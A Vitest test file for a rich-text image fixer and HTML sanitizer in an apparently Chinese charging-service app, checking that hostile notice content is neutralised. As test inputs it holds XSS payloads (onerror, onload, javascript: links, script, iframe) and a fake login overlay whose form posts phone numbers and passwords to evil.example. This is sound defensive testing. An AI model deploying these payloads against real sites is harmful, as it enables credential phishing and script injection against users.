import { describe, expect, it } from 'vitest'
import { fixRichTextImages, sanitizeRichText } from './richText'

const IMAGE_STYLE = 'style="max-width:100%;height:auto;display:block;margin:10px 0;"'

describe('fixRichTextImages', () => {
  it.each([
    ['drops width and height of an image and adds the page-wide style', '<img src="a.png" width="300" height="200">', `<img ${IMAGE_STYLE} src="a.png"  >`],
    ['drops an image style in single quotes, any letter case', "<IMG style='float:left' SRC=\"a.png\">", `<IMG ${IMAGE_STYLE}  SRC="a.png">`],
    ['leaves attributes that only end in width', '<img data-width="3" src="a.png">', `<img ${IMAGE_STYLE} data-width="3" src="a.png">`],
    ['caps a paragraph width', '<p style="width:300px;color:red;">x</p>', '<p style="max-width:100%;color:red;">x</p>'],
    ['caps every width declaration, any letter case', '<div style="WIDTH:1px;margin:0;width:2px;">', '<div style="max-width:100%;margin:0;max-width:100%;">'],
    ['leaves a width without a closing ";"', '<p style="color:red;width:300px">x</p>', '<p style="color:red;width:300px">x</p>'],
    ['leaves max-width and border-width', '<p style="max-width:50%;border-width:2px;">x</p>', '<p style="max-width:50%;border-width:2px;">x</p>'],
    ['leaves styles in single quotes outside images', "<p style='width:300px;'>x</p>", "<p style='width:300px;'>x</p>"],
    ['styles every image of the text', '<p>a</p><img src="1.png"><img src="2.png">', `<p>a</p><img ${IMAGE_STYLE} src="1.png"><img ${IMAGE_STYLE} src="2.png">`],
    ['leaves text without images or styles', '<p>通知内容</p>', '<p>通知内容</p>'],
  ])('%s', (_name, html, fixed) => {
    expect(fixRichTextImages(html)).toBe(fixed)
  })
})

describe('sanitizeRichText', () => {
  function render(html: string): HTMLElement {
    const host = document.createElement('div')
    host.innerHTML = sanitizeRichText(html)
    return host
  }

  it('keeps the fitted images and the text', () => {
    const host = render('<p style="width:300px;">公告</p><img src="https://files.lanxi.test/a.png" width="300">')
    const image = host.querySelector('img')!
    expect(image.getAttribute('src')).toBe('https://files.lanxi.test/a.png')
    expect(image.getAttribute('style')).toBe('max-width:100%;height:auto;display:block;margin:10px 0;')
    expect(image.hasAttribute('width')).toBe(false)
    expect(host.querySelector('p')!.getAttribute('style')).toBe('max-width:100%;')
    expect(host.textContent).toBe('公告')
  })

  it.each([
    ['an image error handler', '<img src="x" onerror="alert(1)">'],
    ['a javascript: link', '<a href="javascript:alert(1)">点我</a>'],
    ['a script', '<p>a</p><script>alert(1)</script>'],
    ['an svg with an onload handler', '<svg onload="alert(1)"><circle r="1"></circle></svg>'],
    ['an iframe', '<iframe src="javascript:alert(1)"></iframe>'],
  ])('removes %s', (_name, html) => {
    const cleaned = sanitizeRichText(html)
    expect(cleaned).not.toMatch(/onerror|onload|javascript:|<script|<iframe/i)
  })

  /** A notice as a hostile author could write it: every payload must come out harmless. */
  const PHISHING =
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">' +
    '<h2>登录已过期</h2><form action="https://evil.example/steal" method="post">' +
    '<input name="phone" placeholder="手机号"><input name="password" type="password">' +
    '<button type="submit">重新登录</button></form></div>'

  it.each([
    ['the fixed-position sign-in overlay', PHISHING, /position|z-index|<form|<input|<button|evil\.example/i, '登录已过期重新登录'],
    ['a style sheet', '<style>.tab-bar{display:none}</style><p>正文</p>', /<style|tab-bar/i, '正文'],
    ['a form', '<form action="https://evil.example"><p>表单</p></form>', /<form|action=/i, '表单'],
    ['an input', '<p>a<input value="x">b</p>', /<input/i, 'ab'],
    ['a button', '<p>a<button onclick="x()">点</button>b</p>', /<button/i, 'a点b'],
    ['a text area', '<p>a<textarea>t</textarea>b</p>', /<textarea/i, 'atb'],
    ['a select', '<p>a<select><option>o</option></select>b</p>', /<select|<option/i, 'aob'],
    ['a frame', '<p>a</p><iframe src="https://evil.example"></iframe><frameset><frame src="x"></frameset>', /<i?frame/i, 'a'],
    ['an object and an embed', '<p>a</p><object data="x.swf"></object><embed src="x.swf">', /<object|<embed/i, 'a'],
    ['an image map', '<img src="a.png" usemap="#m"><map name="m"><area href="https://evil.example" shape="rect"></map>', /<map|<area|usemap/i, ''],
    ['a position:fixed block', '<p style="position:fixed;inset:0;color:red;">a</p>', /position|inset/i, 'a'],
    ['layering and moving', '<p style="z-index:9;transform:translateY(-500px);top:-10px;">a</p>', /z-index|transform|top/i, 'a'],
    ['a negative margin', '<p style="margin-top:-900px;color:red;">a</p>', /margin/i, 'a'],
    ['a background picture', '<p style="background:url(https://evil.example/t.gif);">a</p>', /url\(|background/i, 'a'],
    ['the app\'s own classes and ids', '<div class="van-overlay page-frame" id="app">a</div>', /class=|id=/i, 'a'],
    ['an svg drawing', '<svg><foreignObject><form></form></foreignObject></svg><p>a</p>', /<svg|foreignObject/i, 'a'],
    ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', /href|javascript/i, '点我'],
    ['a link within the app', '<a href="/pages/index/index">登录</a><a href="#top">顶部</a>', /href/i, '登录顶部'],
    ['a link of another scheme', '<a href="tel:4008306688">电话</a><a href="weixin://dl">微信</a>', /href/i, '电话微信'],
    ['a link with a target', '<a href="https://www.lanxi-charge.com" target="_top">官网</a>', /target/i, '官网'],
  ])('makes %s harmless', (_name, html, forbidden, text) => {
    const cleaned = sanitizeRichText(html)
    expect(cleaned).not.toMatch(forbidden)
    expect(render(html).textContent).toBe(text)
  })

  it('keeps the layout and text styles of the text', () => {
    const host = render(
      '<p style="text-align:center;color:#333;font-size:16px;font-weight:bold;line-height:1.8;margin:0 auto;padding:4px 8px;background-color:rgb(255, 250, 230);">通知</p>',
    )
    expect(host.querySelector('p')!.getAttribute('style')).toBe(
      'text-align:center;color:#333;font-size:16px;font-weight:bold;line-height:1.8;margin:0 auto;padding:4px 8px;background-color:rgb(255, 250, 230);',
    )
  })

  it('keeps the width-capped style and inline-width pictures of the service', () => {
    const host = render('<p style="width:640px;color:red;"><img src="https://files.lanxi.test/b.png" style="width:640px;" width="640"></p>')
    expect(host.querySelector('p')!.getAttribute('style')).toBe('max-width:100%;color:red;')
    const image = host.querySelector('img')!
    expect(image.getAttribute('style')).toBe('max-width:100%;height:auto;display:block;margin:10px 0;')
    expect(image.getAttribute('alt')).toBe('')
  })

  it('keeps web links, marked to open on their own', () => {
    const link = render('<a href="https://www.lanxi-charge.com/news">新闻</a>').querySelector('a')!
    expect(link.getAttribute('href')).toBe('https://www.lanxi-charge.com/news')
    expect(link.getAttribute('rel')).toBe('noopener noreferrer')
  })

  it.each([null, undefined, '', 12])('gives an empty text for %j', (value) => {
    expect(sanitizeRichText(value)).toBe('')
  })
})
